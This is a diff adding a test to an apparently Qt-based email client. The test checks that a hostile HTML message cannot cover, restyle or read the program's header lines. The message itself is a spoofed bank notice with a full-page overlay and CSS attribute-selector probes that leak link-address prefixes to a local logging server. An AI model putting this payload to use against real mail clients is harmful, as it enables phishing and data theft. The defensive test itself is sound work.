@@ -28,6 +28,8 @@
 #include "shell/forms/FSkinColours.h"
 #include "shell/tests/forms/FormsTestSupport.h"
 #include "shell/tests/forms/FrameTestSupport.h"
+#include "shell/tests/forms/LoggingServer.h"
+#include "shell/tests/forms/PageAnswers.h"
 
 #include <QApplication>
 #include <QComboBox>
@@ -44,7 +46,10 @@
 #include <QRegularExpression>
 #include <QScreen>
 #include <QTimer>
+#include <QTemporaryDir>
+#include <QTest>
 #include <QTreeView>
+#include <QUrl>
 
 #include <xcb/xcb.h>
 
@@ -264,6 +269,100 @@ TEST_F(XServerRoad, ThePreviewShowsAnHtmlMessage)
         click(QStringLiteral("Plain 1"));
         EXPECT_TRUE(Shows([&] { return PixelsNear(Grab(page), kHtmlBlock) == 0 && Ink(Grab(page)) > 50; }))
             << "the plain message shows, not the HTML one";
+    });
+}
+
+namespace {
+
+// A message that would pass itself off as the program: a fixed block over
+// the whole page, styles for the program's own lines, and styles that ask
+// for a picture only when a program link's address starts with a given
+// token; the server's address is filled in, once plain and once as the
+// program writes picture addresses.
+const QColor kOverlay(0xff, 0x00, 0xff);
+QByteArray HostileMessage(const QByteArray& server)
+{
+    const QByteArray encoded = QUrl::toPercentEncoding(QString::fromLatin1(server));
+    QByteArray probes;
+    for (int i = 0; i < 256; ++i) {
+        const QByteArray hex = QByteArray::number(i, 16).rightJustified(2, '0');
+        for (const char* scheme : {"tavocommand", "tavomessagepart", "tavoaddress"})
+            probes += QByteArray("a[href^=\"") + scheme + ":@" + hex + "\"]{background:url(remotepicture:" + encoded + "%2F"
+                      + scheme + "-" + hex + ")} ";
+    }
+    return "From: Your Bank <security@bank.example>\r\nTo: bob@example.org\r\nSubject: Account notice\r\n"
+           "Message-ID: <hostile@bank.example>\r\nDate: Mon, 7 Dec 2026 12:00:00 +0000\r\nMIME-Version: 1.0\r\n"
+           "Content-Type: text/html; charset=utf-8\r\n\r\n<html><head><style>"
+           ".font_HeaderContent, .font_HeaderTitle, td, a { color: #ff00ff !important; background: #ff00ff !important; } "
+           "#HeadersShrink { display: none !important; } "
+           + probes + "</style></head><body>"
+           "<div style=\"position:fixed;top:0;left:0;width:100%;height:100%;background:#ff00ff;z-index:99999\">"
+           "From: Your Bank &lt;security@bank.example&gt;<br>Subject: Urgent</div>"
+           "<p>Account notice body</p><img id=\"shown\" src=\"" + server + "/shown.png\"></body></html>\r\n";
+}
+
+} // namespace
+
+// The program's header lines are drawn as it wrote them under a message that
+// tries to cover, restyle or read them: the message's page stays in its own
+// frame, and no request that depends on the page's links leaves.
+TEST_F(XServerRoad, AMessageCannotCoverOrReadTheProgramsHeaderLines)
+{
+    QTemporaryDir served;
+    QFile png(QStringLiteral(":/CS_REPLY_GIF"));
+    ASSERT_TRUE(png.open(QIODevice::ReadOnly));
+    QFile picture(served.filePath(QStringLiteral("shown.png")));
+    ASSERT_TRUE(picture.open(QIODevice::WriteOnly));
+    picture.write(png.readAll());
+    picture.close();
+    FormsTest::TLoggingServer server(served.path());
+    ASSERT_GT(server.Port, 0);
+    FileInIn({HostileMessage("http://127.0.0.1:" + QByteArray::number(server.Port))});
+    RunProgram([&](TFrmMain&, TFrmApp& frame) {
+        frame.resize(1200, 900);
+        TMessageListPane* pane = ListPane(frame);
+        auto* preview = FindWidget<TFrmMsg>(frame);
+        ASSERT_TRUE(pane && preview);
+        QTreeView* view = pane->View();
+        ASSERT_TRUE(Shows([&] { return view->model()->rowCount() == 1; }));
+        QTest::mouseClick(view->viewport(), Qt::LeftButton, {}, view->visualRect(view->model()->index(0, 1)).center());
+        TMessageViewer& viewer = preview->Viewer();
+        // The page's own picture came: its loads are done.
+        ASSERT_TRUE(Shows([&] {
+            return FormsTest::FrameScriptValue(viewer.Html(), QStringLiteral("(function(){var e=tavoFind('#shown');"
+                                                                            "return e?e.naturalWidth:0;})()"), 1000)
+                       .value_or(0)
+                       .toInt()
+                   == 16;
+        })) << server.Requests().join(u'\n').toStdString();
+        ASSERT_TRUE(FormsTest::WaitForPageFrame(viewer.Html()));
+        // Where the program's short headers are, as the page lays them out.
+        const QVariantList box = FormsTest::ScriptValue(viewer.Html(),
+                                                        QStringLiteral("(function(){var r=document.getElementById('HeadersShrink')"
+                                                                       ".getBoundingClientRect();return [r.left,r.top,r.width,r.height];})()"))
+                                     .value_or(QVariant())
+                                     .toList();
+        ASSERT_EQ(box.size(), 4);
+        QWidget* page = viewer.Html().View();
+        const QRect headers(int(box[0].toDouble()), int(box[1].toDouble()), int(box[2].toDouble()), int(box[3].toDouble()));
+        ASSERT_GT(headers.height(), 20);
+        const bool drawn = Shows([&] { return PixelsNear(Grab(*page), kOverlay) > 20000; });
+        Save(Grab(frame), QStringLiteral("x-hostile-message"));
+        ASSERT_TRUE(drawn) << "the message's block is drawn";
+        const QImage lines = Grab(*page, headers.intersected(page->rect()));
+        EXPECT_EQ(PixelsNear(lines, kOverlay), 0) << "nothing of the message covers or colours the program's lines";
+        EXPECT_GT(Ink(lines), 100) << "the program's lines are drawn";
+        const QString shown = FormsTest::ScriptValue(viewer.Html(),
+                                                     QStringLiteral("document.getElementById('HeadersShrink').innerText"))
+                                  .value_or(QString())
+                                  .toString();
+        EXPECT_TRUE(shown.contains(QLatin1String("security@bank.example"))) << shown.toStdString();
+        EXPECT_TRUE(shown.contains(QLatin1String("Account notice"))) << shown.toStdString();
+        QStringList others;
+        for (const QString& line : server.Requests())
+            if (!line.contains(QLatin1String("/shown.png")))
+                others << line;
+        EXPECT_TRUE(others.isEmpty()) << "requests that depend on the page's links: " << others.join(u'\n').toStdString();
     });
 }
 
